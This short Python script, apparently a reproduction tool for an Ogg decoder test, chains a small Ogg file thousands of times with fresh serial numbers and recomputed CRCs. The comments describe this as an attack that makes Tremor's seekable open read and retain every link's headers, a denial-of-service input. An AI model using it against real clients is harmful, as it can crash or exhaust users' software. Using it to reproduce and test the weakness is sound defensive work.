# oggchain.py IN.ogg OUT.ogg N : N links of IN chained (each its own serial number, CRCs remade);
# the attack on the client was tests/audio/fixtures/tiny_link.ogg (or any small Ogg) chained 30,000 times.
# Tremor's seekable open finds and reads the headers of every link (ov_open_callbacks) and keeps each link's setup.
import struct, sys
src, out, n = sys.argv[1], sys.argv[2], int(sys.argv[3])
data = open(src, "rb").read()
def crc_table():
    t = []
    for i in range(256):
        r = i << 24
        for _ in range(8):
            r = ((r << 1) ^ 0x04C11DB7) & 0xFFFFFFFF if r & 0x80000000 else (r << 1) & 0xFFFFFFFF
        t.append(r)
    return t
T = crc_table()
def crc(b):
    c = 0
    for x in b:
        c = ((c << 8) & 0xFFFFFFFF) ^ T[((c >> 24) & 0xFF) ^ x]
    return c
pages = []
p = 0
while p < len(data):
    assert data[p:p+4] == b"OggS"
    nseg = data[p+26]
    size = 27 + nseg + sum(data[p+27:p+27+nseg])
    pages.append(bytearray(data[p:p+size]))
    p += size
with open(out, "wb") as f:
    for i in range(n):
        for pg in pages:
            q = bytearray(pg)
            struct.pack_into("<I", q, 14, i + 1)
            struct.pack_into("<I", q, 22, 0)
            struct.pack_into("<I", q, 22, crc(q))
            f.write(q)
